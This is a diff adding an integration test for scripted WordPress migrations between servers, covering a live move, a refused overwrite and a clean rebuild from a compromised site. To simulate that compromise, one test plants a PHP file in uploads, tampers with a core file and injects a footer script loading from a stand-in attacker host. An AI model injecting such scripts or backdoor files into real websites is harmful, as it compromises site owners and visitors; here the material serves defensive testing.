@@ -1,0 +1,199 @@
+import { execFile } from 'node:child_process';
+import { cpSync, writeFileSync } from 'node:fs';
+import { dirname, join } from 'node:path';
+import { promisify } from 'node:util';
+import { afterAll, beforeAll, describe, expect, test } from 'vitest';
+import { REAL_WEBSITE } from '../shared/example-websites.ts';
+import { commandsOf, withValues } from './support/document-commands.ts';
+import {
+  done,
+  hasRealWebsite,
+  type Ran,
+  type RealWebsite,
+  startRealWebsite,
+} from './support/real-website.ts';
+
+const [
+  makeKey = '',
+  letIn = '',
+  copy = '',
+  lookAtNewServer = '',
+  close = '',
+  mark = '',
+  askForMark = '',
+  takeKeyAway = '',
+] = commandsOf('system-skills/brightfen-migrate-website/recipes/vps-to-vps.md');
+
+const [lookAtServer = ''] = commandsOf(
+  'system-skills/brightfen-migrate-website/processes/migrate.md',
+);
+const [
+  setUpClean = '',
+  fetchData = '',
+  installPlugins = '',
+  lookAtData = '',
+  resetPasswords = '',
+  proveClean = '',
+] = commandsOf('system-skills/brightfen-migrate-website/recipes/compromised-source.md');
+
+interface Server {
+  run(command: string): Promise<Ran>;
+  hostname: string;
+  /** The website's folder there. */
+  folder: string;
+}
+
+const SECOND = 'gb12.hosting.example';
+
+describe.skipIf(!hasRealWebsite)('a website that moves to another server', () => {
+  let website: RealWebsite;
+  let first: Server;
+  let second: Server;
+  beforeAll(async () => {
+    website = await startRealWebsite();
+    const { run, siteFolder } = website;
+    first = { run, hostname: 'server1.studio.example', folder: siteFolder };
+    second = { run: loginTo(SECOND), hostname: SECOND, folder: '~/new-website/public_html' };
+  });
+  afterAll(() => website?.close());
+
+  /** As the app's operation for commands on a saved server does it: they begin in the account's home. */
+  function loginTo(hostname: string): Server['run'] {
+    const { username = '', privateKey = '' } = website.server.servers[hostname] ?? {};
+    const [, port = ''] = website.server.names[`${hostname}:22`]?.split(':') ?? [];
+    const key = join(website.relay.cwd, 'second-key');
+    writeFileSync(key, privateKey, { mode: 0o600 });
+    const trust = ['StrictHostKeyChecking=no', 'UserKnownHostsFile=/dev/null', 'LogLevel=ERROR'];
+    const options = ['-F', 'none', '-i', key, '-p', port, ...trust.map((option) => `-o${option}`)];
+    return async (command) => {
+      const running = promisify(execFile)('ssh', [...options, `${username}@127.0.0.1`, command]);
+      const { code = 0, stdout, stderr } = await running.catch((error) => error);
+      return { code, output: stdout.trim(), errors: stderr.trim() };
+    };
+  }
+
+  const lead = (hostname: string) =>
+    writeFileSync(join(dirname(website.server.home), 'dns', REAL_WEBSITE), hostname);
+  /** What a visitor writes, wherever the name leads. */
+  const comment = (words: string) =>
+    done(
+      first.run(
+        `curl -s -o /dev/null -w '%{http_code}' -d 'comment_post_ID=7&author=Ada&email=ada@visitor.example&comment=${words}' https://${REAL_WEBSITE}/wp-comments-post.php`,
+      ),
+    );
+  const comments = ({ run, folder }: Server) =>
+    done(
+      run(
+        `cd ${folder} && wp db query 'SELECT comment_content FROM wp_comments' --skip-column-names`,
+      ),
+    );
+
+  /** The hosting keeps the login to an empty database in a file. */
+  const nameDatabase = 'sed -n "s/^[A-Z][a-z]*: //p" database.txt > ~/trellane-move/database';
+
+  /** Lets the next server in, and gives the lines that the commands there begin with. */
+  async function prepare(former: Server, next: Server) {
+    const key = await done(next.run(makeKey));
+    const within = `cd ${former.folder} && ${withValues(letIn, { key: `"${key}"` })}`;
+    const lines = (await done(former.run(within))).split('\n');
+    const values = Object.fromEntries(lines.map((line) => line.split(/=(.*)/s).slice(0, 2)));
+    return { ...values, to: next.folder };
+  }
+
+  /** Leaves the rehearsed website on the next server, and leads its name there. */
+  async function change(former: Server, next: Server, copying: string) {
+    const last = withValues(copying, { purpose: 'switch' });
+    expect(await next.run(last)).toMatchObject({
+      code: 1,
+      errors: expect.stringContaining('The former server is not closed. Nothing was changed.'),
+    });
+    await done(former.run(`cd ${former.folder} && ${close}`));
+    expect(await comment('Too+late')).toBe('503');
+    expect(await done(next.run(last))).toContain(`https://${REAL_WEBSITE} is on this server`);
+    await done(next.run(`cd ${next.folder} && ${mark}`));
+    expect(await former.run(askForMark)).not.toMatchObject({ output: 'new server' });
+    lead(next.hostname);
+    expect(await former.run(askForMark)).toMatchObject({ output: 'new server' });
+    await done(next.run(`rm ${next.folder}/moved.txt`));
+    await done(former.run(takeKeyAway));
+    expect(await next.run(copying)).toMatchObject({ code: 255 });
+  }
+
+  test('takes along what was written meanwhile, there and back', async () => {
+    expect(await done(first.run(lookAtServer))).toMatch(/^PHP 8.*mysqli[\s\S]*WordPress \d/);
+    expect(await done(second.run(lookAtServer))).not.toContain('WordPress');
+
+    const page = `curl -s https://${REAL_WEBSITE}/plum-cake-is-back/`;
+    const there = withValues(copy, await prepare(first, second));
+    await done(second.run(nameDatabase));
+    expect(await done(second.run(there))).toContain(`https://${REAL_WEBSITE} is on this server`);
+
+    const address = await done(second.run("sed -n 's/.* at //p' web-server.txt"));
+    const look = lookAtNewServer.replace('203.0.113.20:443', address);
+    expect(await done(second.run(look))).toMatch(/Harbor Bakery[\s\S]*\n200 /);
+
+    expect(await comment('Written+before')).toBe('302');
+    await change(first, second, there);
+    expect(await comments(second)).toBe('Written before');
+    expect(await done(first.run(page))).toContain('Plum cake is back');
+
+    // WordPress takes the next comment of a visitor after fifteen seconds.
+    await expect
+      .poll(() => comment('Written+there'), { timeout: 30_000, interval: 3000 })
+      .toBe('302');
+    await done(second.run(`cd ${second.folder} && echo new > wp-content/new.txt`));
+    const back = withValues(copy, await prepare(second, first));
+    await done(first.run(back));
+    await change(second, first, back);
+    expect(await comments(first)).toBe('Written before\nWritten there');
+    expect(await done(first.run('cat wp-content/new.txt'))).toBe('new');
+    expect(await done(first.run(page))).toContain('Plum cake is back');
+  }, 240_000);
+
+  test('replaces nothing that is not this website', async () => {
+    const other = withValues(copy, {
+      ...(await prepare(first, second)),
+      to: '~/pinewooddental.example/public_html',
+    });
+    expect(await second.run(other)).toMatchObject({
+      code: 1,
+      errors: expect.stringContaining('holds something else. Nothing was changed.'),
+    });
+    expect(await done(second.run('ls ~/pinewooddental.example/public_html'))).toContain(
+      'index.php',
+    );
+  });
+
+  test('leaves behind what was broken into', async () => {
+    const evil = `mkdir -p wp-content/uploads; echo '// evil' | tee -a wp-includes/post.php > wp-content/uploads/bread.php
+      echo bread > wp-content/uploads/bread.txt; wp option update footer '<script src="//evil.example"></script>'`;
+    await done(first.run(evil));
+    expect(await first.run(proveClean)).toMatchObject({
+      code: 1,
+      errors: expect.stringContaining("doesn't verify against checksum: wp-includes/post.php"),
+    });
+
+    const folder = `~/${REAL_WEBSITE}/public_html`;
+    const clean = { ...second, folder };
+    const within = (commands: string) => second.run(`cd ${folder} && ${commands}`);
+    const values = await prepare(first, clean);
+    await done(second.run(`${nameDatabase}; mkdir -p ${folder}`));
+    const version = await done(first.run('wp core version'));
+    await done(second.run(withValues(setUpClean, { to: folder, version })));
+    await done(second.run(withValues(fetchData, values)));
+    await done(within(installPlugins));
+    const theme = join(
+      website.server.servers[SECOND]?.home ?? '',
+      folder.slice(2),
+      'wp-content/themes',
+    );
+    cpSync('shared/example-theme', join(theme, 'harbor'), { recursive: true });
+
+    expect(await done(within(lookAtData))).toMatch(/\nhome: "https:[\s\S]*\noption_name\nfooter/);
+    expect(await done(within(resetPasswords))).toContain('Reset password for robin.');
+    expect(await done(within(proveClean))).toContain('verifies against checksums');
+    expect(await done(within('ls wp-content/uploads/bread*'))).toBe('wp-content/uploads/bread.txt');
+    lead(SECOND);
+    expect(await done(first.run(`curl -s https://${REAL_WEBSITE}`))).toContain('Fresh bread');
+  }, 120_000);
+});
